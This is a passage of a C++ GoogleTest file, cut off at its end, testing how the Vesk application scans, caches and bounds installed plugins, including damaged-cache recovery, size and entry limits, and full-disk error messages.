TEST_F(Scan, TouchingAFileRehashesAndStaysOn) {
  settleAtOnce();
  plugin("tidy", manifest("tidy"));
  const auto main = file("tidy", "main.js", "x");
  approve("tidy");
  const auto before = cache().at("tidy");
  touch(main);
  const auto after = scan();
  EXPECT_EQ(named(after, "tidy").state, State(InstalledPlugin::On{}));
  EXPECT_NE(cache().at("tidy").fingerprint, before.fingerprint);
  EXPECT_EQ(cache().at("tidy").hash, before.hash);
}

TEST_F(Scan, TouchingAFileInADependencyFolderGivesChanged) {
  settleAtOnce();
  plugin("deps", manifest("deps"));
  file("deps", "package.json", R"({"dependencies": {"pkg": "1.0.0"}})");
  file("deps", "package-lock.json", "{}");
  const auto installed = file("deps", "node_modules/pkg/index.js", "module.exports = 1");
  approve("deps");
  ASSERT_EQ(named(scan(), "deps").state, State(InstalledPlugin::On{}));
  const auto listed = cache().at("deps");

  touch(installed);
  PluginChanges expected;
  expected.dependencies = true;
  const auto all = scan();
  EXPECT_EQ(named(all, "deps").state, State(InstalledPlugin::Changed{expected}));
  // The plugin's own files did not change: their hashes stand.
  EXPECT_EQ(cache().at("deps").hash, listed.hash);
  EXPECT_EQ(cache().at("deps").files, listed.files);

  // A cache folder of the package manager is part of it too: what runs may load from there.
  approve("deps");
  ASSERT_EQ(named(scan(), "deps").state, State(InstalledPlugin::On{}));
  file("deps", "node_modules/.cache/x", "y");
  EXPECT_EQ(named(scan(), "deps").state, State(InstalledPlugin::Changed{expected}));
}

TEST_F(Scan, TheCacheIsReusedWithoutReadingOrValidatingAgain) {
  settleAtOnce();
  plugin("kept", manifest("kept"));
  file("kept", "main.js", "x");
  ASSERT_TRUE(named(scan(), "kept").issues.empty());

  // Plant values in the cache that only a scan trusting it would give back.
  auto trees = cache();
  auto& entry = trees.at("kept");
  ASSERT_EQ(entry.checkedBy, PluginLibrary::checkVersion());
  entry.manifest->version = "9.9.9";
  entry.issues = std::vector<PluginIssue>{{PluginIssue::Severity::warning, "planted"}};
  entry.hash = "planted-hash";
  entry.files.at("main.js") = "planted-file-hash";
  rewriteCache(trees);

  PluginPass::Counts counts;
  options_.counts = &counts;
  const auto& reused = named(scan(), "kept");
  EXPECT_EQ(reused.manifest->version, "9.9.9");
  EXPECT_EQ(reused.issues, (std::vector<PluginIssue>{{PluginIssue::Severity::warning, "planted"}}));
  EXPECT_EQ(reused.hash, "planted-hash");
  EXPECT_EQ(counts.files.load(), 0u);

  // A validation made under another check version is redone from the copy;
  // the files whose status is unchanged keep their hashes, unread.
  trees.at("kept").checkedBy = "0.4.0-1-1";
  rewriteCache(trees);
  const auto& revalidated = named(scan(), "kept");
  EXPECT_EQ(revalidated.manifest->version, "1.0.0");
  EXPECT_TRUE(revalidated.issues.empty());
  EXPECT_EQ(revalidated.files.at("main.js"), "planted-file-hash");
  EXPECT_EQ(revalidated.hash, PluginTree::treeHash(revalidated.files));
  EXPECT_EQ(counts.files.load(), 0u);
  EXPECT_EQ(cache().at("kept").checkedBy, PluginLibrary::checkVersion());

  // Not trusting the cache hashes and validates everything again, and rewrites it.
  rewriteCache(trees);
  const auto& fresh = named(scan(false), "kept");
  EXPECT_EQ(fresh.files.at("main.js"), PluginTree::fileHash("x", false));
  EXPECT_EQ(fresh.hash, PluginTree::treeHash(fresh.files));
  EXPECT_TRUE(fresh.issues.empty());
  EXPECT_EQ(cache().at("kept").hash, fresh.hash);
}

// Whatever a folder holds, the walk that tells whether it changed and the
// pass that read it agree: the next scan reuses it unread, and its hash is the
// content hash of the files it lists.
struct Holding {
  const char* name;
  void (*make)(const std::filesystem::path& plugin);
};

void PrintTo(const Holding& holding, std::ostream* out) { *out << holding.name; }

class ScanReuse : public Scan, public ::testing::WithParamInterface<Holding> {};

TEST_P(ScanReuse, AnUnchangedFolderIsReusedUnread) {
  settleAtOnce();
  const auto folder = plugin("kept", manifest("kept"));
  file("kept", "main.js", "x");
  GetParam().make(folder);
  const auto first = named(scan(), "kept");
  EXPECT_EQ(first.hash, PluginTree::treeHash(first.files));
  EXPECT_FALSE(first.fingerprint.empty());

  PluginPass::Counts counts;
  options_.counts = &counts;
  const auto again = named(scan(), "kept");
  EXPECT_EQ(counts.files.load(), 0u);
  EXPECT_EQ(again.hash, first.hash);
  EXPECT_EQ(again.state, first.state);
}

const Holding kHoldings[] = {
    {"ComposedAndDecomposedNames",
     [](const std::filesystem::path& p) {
       std::ofstream(p / "\xc3\xa9.js") << "composed";
       std::ofstream(p / "e\xcc\x81.js") << "decomposed";
       std::ofstream(p / "f.js") << "after both";
     }},
    {"ALinkInside", [](const std::filesystem::path& p) { std::filesystem::create_symlink("main.js", p / "alias.js"); }},
    {"ACoveredPlace",
     [](const std::filesystem::path& p) {
       std::filesystem::create_directories(p / "node_modules/a/deep");
       std::ofstream(p / "node_modules/a/deep/index.js") << "module.exports = 1";
       std::filesystem::create_symlink("deep/index.js", p / "node_modules/a/link.js");
       std::filesystem::create_directories(p / "node_modules/\xc3\xa9");
     }},
    {"EmptyFolders", [](const std::filesystem::path& p) { std::filesystem::create_directories(p / "lib/empty/deeper"); }},
};

INSTANTIATE_TEST_SUITE_P(Holdings, ScanReuse, ::testing::ValuesIn(kHoldings),
                         [](const ::testing::TestParamInfo<Holding>& row) { return std::string(row.param.name); });

TEST_F(Scan, CheckVersionNamesProgramAPIAndLanguages) {
  const std::string& version = PluginLibrary::checkVersion();
  EXPECT_TRUE(version.starts_with("0.5.0-1-")) << version;
  EXPECT_GT(std::stoi(version.substr(8)), 100);
  EXPECT_EQ(&version, &PluginLibrary::checkVersion());
}

TEST_F(Scan, AFixedManifestIsReadAgain) {
  plugin("fixme", "not json");
  EXPECT_TRUE(std::holds_alternative<InstalledPlugin::Broken>(named(scan(), "fixme").state));
  EXPECT_FALSE(cache().at("fixme").manifest);
  // Another scan of the unchanged folder tries the manifest again.
  EXPECT_TRUE(std::holds_alternative<InstalledPlugin::Broken>(named(scan(), "fixme").state));

  plugin("fixme", manifest("fixme"));
  const auto& fixed = named(scan(), "fixme");
  EXPECT_EQ(fixed.state, State(InstalledPlugin::Off{}));
  EXPECT_TRUE(fixed.manifest);
  EXPECT_EQ(cache().at("fixme").checkedBy, PluginLibrary::checkVersion());
}

TEST_F(Scan, RemovedPluginsLeaveTheCacheButNotTheApprovals) {
  plugin("gone", manifest("gone"));
  plugin("stays", manifest("stays"));
  dir_.write("config/plugins/empty/readme", "not a plugin yet");
  approve("gone");
  ASSERT_EQ(cache().size(), 2u);
  // A listed name that is skipped keeps its entry.
  auto trees = cache();
  trees["empty"] = trees.at("stays");
  rewriteCache(trees);

  std::filesystem::remove_all(PluginLibrary::folder() / "gone");
  EXPECT_EQ(scan().size(), 1u);
  const auto left = cache();
  EXPECT_FALSE(left.contains("gone"));
  EXPECT_TRUE(left.contains("stays"));
  EXPECT_TRUE(left.contains("empty"));
  EXPECT_TRUE(PluginLibrary::approvals().contains("gone"));

  // No plugins folder: nothing found, and the cache empties.
  std::filesystem::remove_all(PluginLibrary::folder());
  EXPECT_TRUE(scan().empty());
  EXPECT_TRUE(cache().empty());
  const auto emptied = PluginLibrary::CacheFile::parse(test::readFile(PluginLibrary::cacheFile()));
  ASSERT_TRUE(emptied);
  EXPECT_TRUE(emptied->frames().empty());
}

// A warm scan reuses what it knows (a plugin's cache entry, the cache's
// summary of the approvals, the approvals this process decoded) only while
// every input they summarise is as it was: a change of any one between two
// scans is noticed, and what the scan then knows holds on the next.
TEST_F(Scan, EachInputChangedBetweenWarmScansIsNoticed) {
  settleAtOnce();
  enum class Now { on, off, changed };
  const auto approvalsText = [] { return test::readFile(PluginLibrary::approvalsFile()); };
  // Another file put in the approvals' place, as an editor saves.
  const auto replaceApprovals = [](const std::string& text) {
    const auto beside = PluginLibrary::approvalsFile().string() + ".new";
    std::ofstream(beside) << text;
    std::filesystem::rename(beside, PluginLibrary::approvalsFile());
  };
  // The approvals file's bytes from `at` on rewritten in place, its size kept.
  const auto rewriteInPlace = [](std::size_t at, const std::string& bytes) {
    const int fd = ::open(PluginLibrary::approvalsFile().c_str(), O_WRONLY | O_CLOEXEC);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::pwrite(fd, bytes.data(), bytes.size(), static_cast<off_t>(at)), static_cast<ssize_t>(bytes.size()));
    ::close(fd);
  };
  // Where the plugin's own approval lies in the file.
  const auto entryAt = [&](const std::string& name) { return approvalsText().find("\"" + name + "\" : {"); };
  struct Case {
    const char* name;
    std::function<void(const std::string& plugin)> change;
    Now now;
    int decodes;  // of the approvals by the scan after the change; -1: any
  };
  const Case cases[] = {
      {"AFileRewrittenKeepingItsSize", [&](const std::string& p) { file(p, "main.js", "y"); }, Now::changed, 0},
      {"AFileAdded", [&](const std::string& p) { file(p, "lib/more.js", "z"); }, Now::changed, 0},
      {"AFileRemoved", [&](const std::string& p) { std::filesystem::remove(PluginLibrary::folder() / p / "main.js"); },
       Now::changed, 0},
      {"AFileMadeExecutable",
       [&](const std::string& p) {
         std::filesystem::permissions(PluginLibrary::folder() / p / "main.js", std::filesystem::perms::owner_exec,
                                      std::filesystem::perm_options::add);
       },
       Now::changed, 0},
      {"ADependencyRewritten", [&](const std::string& p) { file(p, "node_modules/m/index.js", "2"); }, Now::changed, 0},
      {"TheManifestRewritten",
       [&](const std::string& p) { plugin(p, manifest(p, R"(, "vesk": ">=0.5.0", "description": "d")")); },
       Now::changed, 0},
      {"ItsCopyRemoved",
       [&](const std::string& p) { PluginCopies::removeTree(AT_FDCWD, (PluginCopies::folder() / p).string()); },
       Now::on, 0},
      {"TheApprovalsPutAgainAsTheSameBytes", [&](const std::string&) { replaceApprovals(approvalsText()); }, Now::on, 0},
      {"TurnedOff", [&](const std::string& p) { ASSERT_TRUE(PluginLibrary::turnOff(p)); }, Now::off, 1},
      {"Forgotten", [&](const std::string& p) { ASSERT_TRUE(PluginLibrary::forget(p)); }, Now::off, 1},
      {"TurnedOffInPlaceKeepingItsSize",
       [&](const std::string& p) {
         const std::size_t at = approvalsText().find("\"enabled\" : true", entryAt(p));
         ASSERT_NE(at, std::string::npos);
         rewriteInPlace(at, "\"enabled\" :false");
       },
       Now::off, 1},
      {"AnotherReportApproved",
       [&](const std::string& p) {
         std::string text = approvalsText();
         const std::size_t at = text.find("\"report\" : \"", entryAt(p));
         ASSERT_NE(at, std::string::npos);
         const std::size_t digit = at + std::string_view("\"report\" : \"").size();
         text[digit] = text[digit] == '0' ? '1' : '0';
         replaceApprovals(text);
       },
       Now::changed, 1},
      {"TheApprovalsRemoved", [&](const std::string&) { std::filesystem::remove(PluginLibrary::approvalsFile()); },
       Now::off, 0},
      {"TheApprovalsDamaged", [&](const std::string&) { replaceApprovals("{\"p\": "); }, Now::off, -1},
  };
  const auto stateOf = [](const InstalledPlugin& plugin) {
    return plugin.isOn() ? Now::on : std::holds_alternative<InstalledPlugin::Changed>(plugin.state) ? Now::changed : Now::off;
  };
  int index = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string name = "p" + std::to_string(index++);
    plugin(name, manifest(name));
    file(name, "main.js", "x");
    file(name, "node_modules/m/index.js", "1");
    approve(name);
    // Warm: the second scan judges by the cache's summary of the approvals.
    ASSERT_TRUE(named(scan(), name).isOn());
    ASSERT_TRUE(named(scan(), name).isOn());
    c.change(name);
    const std::uint64_t before = PluginLibrary::approvalsDecoded();
    EXPECT_EQ(stateOf(named(scan(), name)), c.now);
    if (c.decodes >= 0) {
      EXPECT_EQ(PluginLibrary::approvalsDecoded() - before, static_cast<std::uint64_t>(c.decodes));
    }
    EXPECT_EQ(stateOf(named(scan(), name)), c.now);
    // Gone before the next: a plugin changed since its approval needs the approvals' files, decoded.
    std::filesystem::remove_all(PluginLibrary::folder() / name);
    ASSERT_TRUE(PluginLibrary::forget(name));
  }
}

// A field of the cache's form: its length, ":", its bytes, ";".
std::string field(std::string_view bytes) { return std::to_string(bytes.size()) + ":" + std::string(bytes) + ";"; }

// A cache that isn't one whole cache of its form, whatever is wrong with
// it, is not trusted: the scan reads every plugin again and writes it anew.
TEST_F(Scan, ADamagedCacheIsStartedAfresh) {
  settleAtOnce();
  plugin("p", manifest("p"));
  file("p", "main.js", "x");
  plugin("q", manifest("q"));
  file("q", "main.js", "y");
  const auto first = scan();
  const std::string good = test::readFile(PluginLibrary::cacheFile());
  const auto entries = PluginLibrary::CacheFile::parse(good);
  ASSERT_TRUE(entries);
  // The form's line, then the approvals' summary.
  const std::string header = "vesk plugin cache 3\n" + std::string(entries->approvalsBytes());
  ASSERT_TRUE(good.starts_with(header));
  const std::string p(entries->find("p")->whole), q(entries->find("q")->whole);
  ASSERT_EQ(good, header + p + q);
  // q's entry with a stat digest of 16 digits where its file's is.
  std::string shortDigest = q;
  {
    const auto body = entries->find("q")->body;
    std::string changed(body);
    const auto digest = changed.rfind("32:");
    ASSERT_NE(digest, std::string::npos);
    changed.replace(digest, 3 + 32, "16:" + std::string(16, 'a'));
    shortDigest = q.substr(0, q.size() - field(body).size()) + field(changed);
  }
  struct Case {
    const char* name;
    std::string text;
  } cases[] = {
      {"Empty", ""},
      {"TheOlderJSONForm", R"({"p": {"fingerprint": "f", "hash": "h", "files": {}}})"},
      {"AnotherVersion", "vesk plugin cache 2\n" + good.substr(good.find('\n') + 1)},
      {"ASummaryOfNamesOutOfOrder", [&] {
         std::string summary = "vesk plugin cache 3\n" + field(entries->approvalsDigest());
         std::string body = field("2");
         for (const char* name : {"q", "p"}) {
           body += field(name) + field("h") + field("1") + field("1") + "---";
         }
         return summary + field(body) + p + q;
       }()},
      {"ASummaryWhoseEnabledIsNeither", [&] {
         std::string body = field("1") + field("p") + field("h") + field("1") + field("yes") + "---";
         return "vesk plugin cache 3\n" + field(entries->approvalsDigest()) + field(body) + p + q;
       }()},
      {"CutShort", good.substr(0, good.size() - 1)},
      {"BytesAfterTheLast", good + "x"},
      {"ALengthPastTheEnd", header + p + "999:" + q},
      {"ALengthOfElevenDigits", header + p + "00000000001:q" + q.substr(q.find(';'))},
      {"NamesOutOfOrder", header + q + p},
      {"ANameTwice", header + p + p},
      {"AShortStatDigest", header + p + shortDigest},
      {"AManifestThatIsNotJSON", header + p + [&] {
         std::string damaged = q;
         damaged.replace(damaged.find("{\"apiVersion\""), 1, "[");
         return damaged;
       }()},
  };
  for (const Case& c : cases) {
    dir_.write("support/" + PluginLibrary::cacheFile().filename().string(), c.text);
    PluginPass::Counts counts;
    options_.counts = &counts;
    EXPECT_EQ(scan(), first) << c.name;
    // Only a manifest that doesn't decode costs its one plugin a reading: the rest of that cache is whole.
    EXPECT_EQ(counts.files.load(), std::string_view(c.name) == "AManifestThatIsNotJSON" ? 2u : 4u) << c.name;
    EXPECT_EQ(test::readFile(PluginLibrary::cacheFile()), good) << c.name;
  }
  options_.counts = nullptr;
}

TEST_F(Scan, TheCacheFileRoundTrips) {
  plugin("p", manifest("p", R"(, "commands": [{"id": "c", "title": "C", "ask": ""}], "settings": [
      {"key": "k", "title": "K", "type": "number", "default": 2.5}], "highlights": [{"pattern": "x", "color": "red"}])"));
  plugin("broken", "not json");
  settleAtOnce();
  file("p", "main.js", "x");
  file("p", "node_modules/m/index.js", "y");
  file("p", "odd\n;9:name", "z");
  scan();
  const std::string text = test::readFile(PluginLibrary::cacheFile());
  const auto decoded = PluginLibrary::decodeCache(text);
  ASSERT_TRUE(decoded);
  EXPECT_EQ(*decoded, cache());
  // The entries written again as they were; without approvals to summarise, no summary.
  const std::string summary(PluginLibrary::CacheFile::parse(text)->approvalsBytes());
  EXPECT_EQ(PluginLibrary::cacheText(*decoded),
            text.substr(0, text.find(summary)) + field("") + field(field("0")) + text.substr(text.find(summary) + summary.size()));
  const auto& entry = decoded->at("p");
  EXPECT_EQ(entry.covered.size(), 1u);
  EXPECT_EQ(entry.stats.size(), 4u);
  EXPECT_TRUE(entry.files.contains("odd\n;9:name"));
  EXPECT_FALSE(entry.dependencies.empty());
  EXPECT_EQ(entry.manifest, PluginManifest::load(PluginLibrary::folder() / "p").value());
  EXPECT_TRUE(decoded->at("broken").problem);
  EXPECT_FALSE(decoded->at("broken").manifest);
  // What a plugin reused unread is shown with: all but the stat digests and covered places.
  const auto parsed = PluginLibrary::CacheFile::parse(text);
  ASSERT_TRUE(parsed);
  auto shown = entry;
  shown.stats.clear();
  shown.covered.clear();
  EXPECT_EQ(parsed->shown("p"), shown);
  EXPECT_EQ(parsed->copyOf("p"), entry.copy);
  EXPECT_FALSE(parsed->shown("absent"));
  EXPECT_EQ(parsed->copyOf("absent"), "");
  // A recorded status is 128 bits: one a writer of the folder's files could
  // match by choosing times and sizes is out of reach.
  EXPECT_EQ(PluginLibrary::statDigest("1-2.3-33188-4.5-6-7").size(), 32u);
}

// A warm scan that rewrites the cache for one plugin writes every other
// entry back as its bytes were read, decoding none of it but what its
// plugin is shown with.
TEST_F(Scan, AnEntryKeptIsWrittenBackAsItsBytes) {
  settleAtOnce();
  plugin("kept", manifest("kept"));
  file("kept", "main.js", "x");
  plugin("read", manifest("read"));
  file("read", "main.js", "x");
  scan();
  // The kept entry's manifest written with spaces: the same manifest, not the bytes this program writes.
  const std::string text = test::readFile(PluginLibrary::cacheFile());
  const auto entries = PluginLibrary::CacheFile::parse(text);
  ASSERT_TRUE(entries);
  const auto kept = entries->find("kept");
  std::string body(kept->body);
  const auto compact = cache().at("kept").manifest->encode().encode().value();
  const auto spaced = cache().at("kept").manifest->encode().encode(JSONWriteOptions{.pretty = true}).value();
  body.replace(body.find(field(compact)), field(compact).size(), field(spaced));
  const std::string planted = field("kept") + field(kept->fingerprint) + field(*kept->checkedBy) + field(body);
  dir_.write("support/" + PluginLibrary::cacheFile().filename().string(),
             "vesk plugin cache 3\n" + std::string(entries->approvalsBytes()) + planted +
                 std::string(entries->find("read")->whole));

  file("read", "main.js", "changed");
  PluginPass::Counts counts;
  options_.counts = &counts;
  const auto all = scan();
  EXPECT_EQ(counts.files.load(), 1u);
  EXPECT_EQ(named(all, "kept").manifest, cache().at("kept").manifest);
  const std::string after = test::readFile(PluginLibrary::cacheFile());
  EXPECT_NE(after.find(planted), std::string::npos);
  EXPECT_NE(after, text);
}

// The per-file bound is exact: a file of exactly the bound is read whole, one
// byte more is refused, whether it was that large when listed or grew to it
// after.
TEST_F(Scan, AFileOfExactlyTheBoundIsReadAndOneByteMoreIsNot) {
  constexpr std::size_t kBound = 4096;
  options_.mostFileBytes = kBound;
  struct Case {
    const char* name;
    std::size_t listed;
    std::size_t grown;  // 0: not grown
    bool refused;
    PluginLibrary::Phase when = PluginLibrary::Phase::listed;  // of lib, or of lib/data once it is open
  };
  const Case cases[] = {
      {"exact", kBound, 0, false},
      {"over", kBound + 1, 0, true},
      {"grows-to-exact", 10, kBound, false},
      {"grows-over", 10, kBound + 1, true},
      {"grows-to-exact-once-open", 10, kBound, false, PluginLibrary::Phase::opened},
      {"grows-over-once-open", 10, kBound + 1, true, PluginLibrary::Phase::opened},
  };
  for (const Case& c : cases) {
    plugin(c.name, manifest(c.name));
    file(c.name, "lib/data", std::string(c.listed, 'x'));
  }
  options_.hook = [&](const std::string& name, PluginLibrary::Phase phase, const std::string& path) {
    for (const Case& c : cases) {
      const char* at = c.when == PluginLibrary::Phase::listed ? "lib" : "lib/data";
      if (name == c.name && c.grown != 0 && phase == c.when && path == at) {
        std::ofstream(PluginLibrary::folder() / name / "lib/data", std::ios::app) << std::string(c.grown - c.listed, 'y');
      }
    }
  };
  const auto all = scan();
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const auto state = named(all, c.name).state;
    if (c.refused) {
      EXPECT_EQ(state, State(InstalledPlugin::Broken{"lib/data is larger than 4 KB, the most a plugin's file may be"}));
    } else {
      EXPECT_EQ(state, State(InstalledPlugin::Off{}));
      const auto copied = named(all, c.name).copy;
      EXPECT_EQ(test::readFile(PluginCopies::root(c.name, copied) / "lib/data").size(), kBound);
    }
  }
}

// Many entries rather than many bytes: a plugin of more entries than it may
// hold is refused, listing stopped at the bound, every scan; and the plugins
// of a library together are listed only as far as the library's bound.
TEST_F(Scan, ManyEntriesAreRefusedUnlisted) {
  options_.mostEntries = 500;
  plugin("crowd", manifest("crowd"));
  for (int i = 0; i < 3000; ++i) file("crowd", "lib/e" + std::to_string(i), "");
  PluginPass::Counts counts;
  options_.counts = &counts;
  for (int round = 0; round < 2; ++round) {
    SCOPED_TRACE(round);
    counts.entries = 0;
    counts.files = 0;
    const std::string why = "it holds more than 500 files and folders, the most a plugin may hold";
    const auto seen = named(scan(), "crowd");
    EXPECT_EQ(seen.state, State(InstalledPlugin::Broken{why}));
    EXPECT_TRUE(seen.copy.empty());
    // Its name at the top of the plugins folder, then its 500 entries and the one past them.
    EXPECT_LE(counts.entries.load(), 502u);
    EXPECT_EQ(counts.files.load(), 0u);
  }

  // Two plugins under their own bound, over the library's together: listing stops there.
  std::filesystem::remove_all(PluginLibrary::folder() / "crowd");
  options_.mostEntries = 1000;
  options_.mostLibraryEntries = 900;
  for (const char* name : {"a", "b"}) {
    plugin(name, manifest(name));
    for (int i = 0; i < 600; ++i) file(name, "lib/e" + std::to_string(i), "");
  }
  counts.entries = 0;
  const auto all = scan();
  const std::string full =
      "the plugins together hold more files and folders than a look at them reads, so this one was left unread";
  EXPECT_TRUE(named(all, "a").state == State(InstalledPlugin::Broken{full}) ||
              named(all, "b").state == State(InstalledPlugin::Broken{full}));
  // The bound is charged once to look for a change and once more to read: a few beyond it, one a thread.
  EXPECT_LE(counts.entries.load(), 2u * (900u + 8u));
}

// Names are charged by what they cost as they are listed, before anything
// keeps them: a plugin whose names come to more than its bound, or one
// listed once the library's names have used up theirs, is refused with a
// sentence, the rest of it unlisted and unread, and nothing of it removed.
TEST_F(Scan, LongNamesAreChargedAsTheyAreListed) {
  // Four folders deep, about 1 KB a path: 160 KB of names in 160 files, well under the entry bound.
  const std::string deep =
      std::string(250, 'a') + "/" + std::string(250, 'b') + "/" + std::string(250, 'c') + "/" + std::string(200, 'd');
  const auto fill = [&](const std::string& name, int files) {
    plugin(name, manifest(name));
    for (int i = 0; i < files; ++i) file(name, deep + std::to_string(i), "");
  };
  constexpr std::uint64_t kBound = 64u << 10;
  constexpr std::uint64_t kPath = 950;
  options_.mostNameBytes = kBound;
  fill("long", 160);
  PluginPass::Counts counts;
  options_.counts = &counts;
  for (int round = 0; round < 2; ++round) {
    SCOPED_TRACE(round);
    counts.entries = 0;
    counts.files = 0;
    const auto seen = named(scan(), "long");
    EXPECT_EQ(seen.state, State(InstalledPlugin::Broken{
                              "the names of its files and folders come to more than 64 KB, the most a plugin's "
                              "names may come to"}));
    EXPECT_TRUE(seen.copy.empty());
    // Listing stopped once the bound was charged: it held no more names than that.
    EXPECT_LE(counts.entries.load(), kBound / kPath + 16);
    EXPECT_LE(counts.files.load(), 1u);  // the manifest, when listed first
    EXPECT_TRUE(std::filesystem::exists(PluginLibrary::folder() / "long" / (deep + "159")));
  }

  // Two plugins under their own bound, over the library's together: the second listed is refused.
  std::filesystem::remove_all(PluginLibrary::folder() / "long");
  options_.mostLibraryNameBytes = kBound;
  fill("a", 40);
  fill("b", 40);
  counts.entries = 0;
  const auto all = scan();
  const std::string full =
      "the names of the plugins' files and folders together come to more than a look at them reads, so this one "
      "was left unread";
  EXPECT_TRUE(named(all, "a").state == State(InstalledPlugin::Broken{full}) ||
              named(all, "b").state == State(InstalledPlugin::Broken{full}));
  EXPECT_LE(counts.entries.load(), 2 * (kBound / kPath + 16));
}

// The names at the top of the plugins folder are charged to the library's
// bounds as they are listed, hidden ones and plain files too: past either
// the rest is left unlisted, and no plugin is read beyond what the library
// may hold.
TEST_F(Scan, NamesAtTheTopAreChargedAsTheyAreListed) {
  plugin("real", manifest("real"));
  // 300 names of about 250 bytes: 75 KB at the top, none of them a plugin.
  for (int i = 0; i < 300; ++i) {
    const std::string name = std::string(240, i % 2 ? 'n' : 'm') + std::to_string(i);
    dir_.write("config/plugins/" + (i % 3 ? name : "." + name), "");
  }
  struct Case {
    std::uint64_t entries;
    std::uint64_t names;
    std::string why;
  };
  for (const Case& c : {
           Case{1'000'000, 16u << 10,
                "the names of the plugins' files and folders together come to more than a look at them reads, so "
                "this one was left unread"},
           Case{60, 64u << 20,
                "the plugins together hold more files and folders than a look at them reads, so this one was left "
                "unread"},
       }) {
    SCOPED_TRACE(c.names);
    options_.mostLibraryEntries = c.entries;
    options_.mostLibraryNameBytes = c.names;
    PluginPass::Counts counts;
    options_.counts = &counts;
    for (const auto& seen : scan()) {
      EXPECT_EQ(seen.name, "real");
      EXPECT_EQ(seen.state, State(InstalledPlugin::Broken{c.why}));
    }
    // Listing stopped at the bound: a name or so beyond it, and what the plugin's walk took.
    EXPECT_LE(counts.entries.load(), std::min<std::uint64_t>(c.entries, c.names / 240) + 4);
    EXPECT_EQ(counts.files.load(), 0u);
  }
}

// A plugin at its bounds is cached whatever its names hold, even bytes the
// cache writes six times over: the next scan reads none of its files.
TEST_F(Scan, APluginAtItsBoundsIsReadOnce) {
  settleAtOnce();
  plugin("full", manifest("full"));
  // Control characters: each costs six bytes in the cache's text.
  const std::string odd(200, '\x01');
  std::uint64_t names = 0;
  int files = 0;
  for (; files < 40; ++files) {
    const std::string path = "lib/" + odd + std::to_string(files);
    file("full", path, "x");
    names += PluginTree::nameCost(path);
  }
  // The plugin's own entries and names, and the manifest's: the bounds are just met.
  const auto listing = PluginTree::list(PluginLibrary::folder() / "full");
  std::uint64_t listed = 0, cost = 0;
  for (const auto* lines : {&listing.stats, &listing.folders, &listing.covered}) {
    for (const auto& [path, line] : *lines) {
      ++listed;
      cost += PluginTree::nameCost(path);
    }
  }
  ASSERT_GT(cost, names);
  options_.mostEntries = listed;
  options_.mostNameBytes = cost;
  // The library's bounds hold its folder's name at the top of the plugins folder too.
  options_.mostLibraryEntries = listed + 1;
  options_.mostLibraryNameBytes = cost + PluginTree::nameCost("full");
  const auto first = named(scan(), "full");
  ASSERT_TRUE(first.issues.empty()) << first.issues.front().message;
  ASSERT_EQ(first.files.size(), static_cast<std::size_t>(files) + 1);

  PluginPass::Counts counts;
  options_.counts = &counts;
  const auto second = named(scan(), "full");
  EXPECT_EQ(second.hash, first.hash);
  EXPECT_EQ(counts.files.load(), 0u);
}

// Fills the file system holding `folder` but for `room` pages, which a
// file there held until now. False when it can't.
bool fillBut(const std::filesystem::path& folder, std::size_t room) {
  const auto reserve = folder / "reserve";
  const auto filler = folder / "filler";
  {
    std::ofstream held(reserve, std::ios::binary);
    held << std::string(room * 4096, 'r');
    if (!held.flush()) return false;
  }
  const int fd = ::open(filler.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
  if (fd < 0) return false;
  const std::string chunk(4096, 'f');
  while (::write(fd, chunk.data(), chunk.size()) > 0) {
  }
  const bool full = errno == ENOSPC;
  ::close(fd);
  return full && std::filesystem::remove(reserve);
}

// On a full disk what Vesk couldn't keep is said to be for that, naming the
// folder on the disk: the copy a plugin would run from, or what a scan found
// of a plugin that then can't be approved; never that the plugin changed.
TEST_F(Scan, AFullDiskIsSaidToBeFull) {
  settleAtOnce();
  const std::filesystem::path support = VeskPaths::supportDirectory();
  std::filesystem::create_directories(support);
  plugin("p", manifest("p"));
  file("p", "main.js", "one");
  // Another plugin whose entry makes the cache far larger than a copy of p.
  plugin("big", manifest("big"));
  for (int i = 0; i < 300; ++i) file("big", "lib/" + std::string(240, 'n') + std::to_string(i), "");
  const auto said = dir_ / "said";
  // A small file system of its own for the support folder, in a mount namespace of a child's own.
  const auto onSmallDisk = [&](const std::function<std::string()>& body) {
    std::filesystem::remove(said);
    const int outcome = test::inChild([&] {
      if (::unshare(CLONE_NEWNS) != 0 || ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0 ||
          ::mount("tmpfs", support.c_str(), "tmpfs", 0, "size=4m,mode=0700") != 0) {
        return 77;
      }
      std::ofstream(said) << body();
      return 0;
    });
    return outcome;
  };

  // Full before the scan: no copy can be made.
  int outcome = onSmallDisk([&] {
    if (!fillBut(support, 0)) return std::string("couldn't fill");
    const auto seen = named(scan(), "p");
    return std::holds_alternative<InstalledPlugin::Broken>(seen.state)
               ? std::get<InstalledPlugin::Broken>(seen.state).reason
               : std::string("not broken");
  });
  if (outcome == 77) VESK_SKIP_LACKING(::vesk::test::Lacking::mountNamespaces) << "no mount namespace can be made here";
  ASSERT_EQ(outcome, 0);
  EXPECT_EQ(test::readFile(said),
            "Vesk couldn't keep a copy of it to run from: the disk holding " +
                (support / "plugin-copies").string() + " is full");

  // Room for a copy of p's change, none for the cache the scan writes.
  outcome = onSmallDisk([&] {
    if (!named(scan(), "p").issues.empty()) return std::string("not scanned");
    file("p", "main.js", "two");
    if (!fillBut(support, 8)) return std::string("couldn't fill");
    const auto seen = named(scan(), "p");
    if (seen.copy.empty()) return "no copy: " + (seen.issues.empty() ? std::string() : seen.issues.front().message);
    const auto approved = PluginLibrary::approve(seen, seen.report.value_or(PluginSummary::Report{}));
    return approved ? std::string("approved") : test::errorOf(approved).description();
  });
  ASSERT_EQ(outcome, 0);
  EXPECT_EQ(test::readFile(said),
            "p isn't turned on: Vesk couldn't keep what it found of it (the disk holding " + support.string() +
                " is full).");
  EXPECT_EQ(test::readFile(PluginLibrary::folder() / "p" / "main.js"), "two");

  // Found and kept, and then no room for the approval itself.
  outcome = onSmallDisk([&] {
    const auto seen = named(scan(), "p");
    if (!seen.issues.empty()) return std::string("not scanned");
    if (!fillBut(support, 0)) return std::string("couldn't fill");
    const auto approved = PluginLibrary::approve(seen, seen.report.value_or(PluginSummary::Report{}));
    return approved ? std::string("approved") : test::errorOf(approved).description();
  });
  ASSERT_EQ(outcome, 0);
